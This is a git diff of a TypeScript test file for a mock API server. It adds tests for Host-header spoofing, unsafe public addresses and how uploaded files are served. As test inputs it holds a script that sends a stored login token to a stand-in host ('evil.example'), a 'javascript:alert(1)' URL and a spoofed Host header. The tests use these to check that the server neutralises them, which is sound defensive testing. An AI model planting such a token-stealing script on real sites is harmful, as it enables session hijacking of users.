@@ -4,7 +4,7 @@ import { operations, type OperationName } from '../src/services/operations';
 import { builtOperations } from './routes';
 import { open } from './routes/kit';
 import { startStandIn, type StandIn } from './standin';
-import { callOperation, logIn } from './testing';
+import { callOperation, logIn, rawRequest } from './testing';
 
 let standIn: StandIn;
 
@@ -25,6 +25,7 @@ beforeEach(() => standIn.reset());
 const api = (path: string): string => `${standIn.url}${path}`;
 
 describe('answers of the API', () => {
+  // two requests for every operation of the catalog, one after the other: slow on a loaded machine
   it('answers every operation of the catalog with the envelope and its own method', async () => {
     const names = Object.keys(operations) as OperationName[];
     for (const name of names) {
@@ -41,7 +42,7 @@ describe('answers of the API', () => {
         expect(right.body, name).toEqual({ code: 500, msg: '该功能暂未开放' });
       }
     }
-  });
+  }, 20000);
 
   it.each([
     ['an unknown operation path', '/api/app/sys/noSuchThing', {}, 404, { code: 404 }],
@@ -87,13 +88,35 @@ describe('answers of the API', () => {
     expect(preflight.headers.get('access-control-allow-headers')).toContain('token');
   });
 
-  it('answers picture addresses with the origin the client used', async () => {
-    const { body } = await callOperation(standIn.url, 'getAdvList', { deptId: '025' });
-    const banners = body.data as Array<{ showLogo: string }>;
+  it('answers picture addresses with its own address, whatever Host the request names', async () => {
+    const answer = await rawRequest(standIn.url, '/api/app/index/getAdvList?deptId=025', { headers: { Host: 'evil.example' } });
+    const banners = (JSON.parse(answer.text) as { data: Array<{ showLogo: string }> }).data;
     expect(banners[0].showLogo.startsWith(`${standIn.url}/standin/pictures/`)).toBe(true);
+    expect(answer.text).not.toContain('evil.example');
     const picture = await fetch(banners[0].showLogo);
     expect(picture.headers.get('content-type')).toContain('image/svg+xml');
     expect(await picture.text()).toContain('<svg');
+  });
+
+  it('names the configured public address in pictures, packages and uploads', async () => {
+    const shared = await startStandIn({ port: 0, quiet: true, publicUrl: 'http://192.168.1.5:8080/' });
+    try {
+      const banners = (await callOperation(shared.url, 'getAdvList', { deptId: '025' })).body.data as Array<{ showLogo: string }>;
+      expect(banners[0].showLogo.startsWith('http://192.168.1.5:8080/standin/pictures/')).toBe(true);
+      const version = (await callOperation(shared.url, 'appVersionList', { packageName: '5E3B8C4' })).body.data as { fileUrl: string };
+      expect(version.fileUrl).toBe('http://192.168.1.5:8080/standin/packages/app.wgt');
+      const form = new FormData();
+      form.append('files0', new Blob([new Uint8Array([0xff, 0xd8, 0xff, 0xe0])], { type: 'image/jpeg' }), 'a.jpg');
+      const token = await logIn(shared, '13800138000');
+      const upload = await fetch(`${shared.url}/api/app/order/uploadFile`, { method: 'POST', headers: { token, Host: 'evil.example' }, body: form });
+      expect(((await upload.json()) as { data: string }).data).toMatch(/^http:\/\/192\.168\.1\.5:8080\/standin\/uploads\//);
+    } finally {
+      await shared.close();
+    }
+  });
+
+  it('refuses a public address that is not an http(s) address', async () => {
+    await expect(startStandIn({ port: 0, quiet: true, publicUrl: 'javascript:alert(1)' })).rejects.toThrow(/http/);
   });
 });
 
@@ -118,6 +141,60 @@ describe('picture uploads', () => {
 
     const logged = standIn.requests({ path: '/api/app/order/uploadFile' })[0];
     expect(logged.body).toMatchObject({ files: [{ name: 'files0' }, { name: 'files1' }, { name: 'files2' }] });
+  });
+
+  async function uploadFiles(token: string, files: Array<{ bytes: Uint8Array<ArrayBuffer> | string; type: string; name: string }>, base = standIn.url) {
+    const form = new FormData();
+    files.forEach((file, index) => form.append(`files${index}`, new Blob([file.bytes], { type: file.type }), file.name));
+    const response = await fetch(`${base}/api/app/usercenter/uploadFile`, { method: 'POST', headers: { token }, body: form });
+    return (await response.json()) as { code: number; msg: string; data?: string };
+  }
+
+  const page = '<!DOCTYPE html><html><script>fetch("//evil.example/?" + localStorage.token)</script></html>';
+
+  it.each([
+    ['a JPEG', new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 0x10]), 'image/jpeg', 'a.jpg', 'image/jpeg'],
+    ['a PNG claimed as a JPEG', new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]), 'image/jpeg', 'a.jpg', 'image/png'],
+    ['a GIF', new TextEncoder().encode('GIF89a\u0001\u0000'), 'image/gif', 'a.gif', 'image/gif'],
+    ['a WebP', new TextEncoder().encode('RIFF\u0004\u0000\u0000\u0000WEBPVP8 '), 'image/webp', 'a.webp', 'image/webp'],
+    ['an SVG with an XML declaration', '<?xml version="1.0"?>\n<svg xmlns="http://www.w3.org/2000/svg"/>', 'image/svg+xml', 'a.svg', 'image/svg+xml'],
+    ['a web page claimed as a picture', page, 'image/jpeg', 'a.jpg', 'application/octet-stream'],
+    ['a web page as itself', page, 'text/html', 'a.html', 'application/octet-stream'],
+  ])('serves %s back as what its bytes are, never sniffed, never run', async (_case, bytes, type, name, served) => {
+    const token = await logIn(standIn, '13800138000');
+    const answer = await uploadFiles(token, [{ bytes, type, name }]);
+    expect(answer.code).toBe(0);
+    const file = await fetch(String(answer.data));
+    expect(file.headers.get('content-type')).toBe(served);
+    expect(file.headers.get('x-content-type-options')).toBe('nosniff');
+    expect(file.headers.get('content-security-policy')).toContain('sandbox');
+    const download = served === 'application/octet-stream';
+    expect(file.headers.get('content-disposition') ?? '').toMatch(download ? /^attachment/ : /^$/);
+    if (download) expect(String(answer.data)).toMatch(/\.bin$/);
+  });
+
+  it('takes at most nine pictures in one upload', async () => {
+    const token = await logIn(standIn, '13800138000');
+    const jpeg = { bytes: new Uint8Array([0xff, 0xd8, 0xff]), type: 'image/jpeg', name: 'a.jpg' };
+    expect((await uploadFiles(token, Array(9).fill(jpeg))).code).toBe(0);
+    expect(await uploadFiles(token, Array(10).fill(jpeg))).toEqual({ code: 500, msg: '一次最多上传9张图片' });
+    expect(standIn.state.uploads.size).toBe(9);
+  });
+
+  it('keeps no more uploads than its store holds, until a reset', async () => {
+    const small = await startStandIn({ port: 0, quiet: true, uploadStoreLimit: 1000 });
+    try {
+      const token = await logIn(small, '13800138000');
+      const picture = (size: number) => ({ bytes: new Uint8Array(size).fill(1).fill(0xff, 0, 1).fill(0xd8, 1, 2).fill(0xff, 2, 3), type: 'image/jpeg', name: 'a.jpg' });
+      expect((await uploadFiles(token, [picture(600)], small.url)).code).toBe(0);
+      expect(await uploadFiles(token, [picture(300), picture(300)], small.url)).toEqual({ code: 500, msg: '上传空间已满，请稍后再试' });
+      expect(small.state.uploads.size).toBe(1);
+      small.reset();
+      const again = await logIn(small, '13800138000');
+      expect((await uploadFiles(again, [picture(900)], small.url)).code).toBe(0);
+    } finally {
+      await small.close();
+    }
   });
 
   it('asks for a login before taking pictures', async () => {
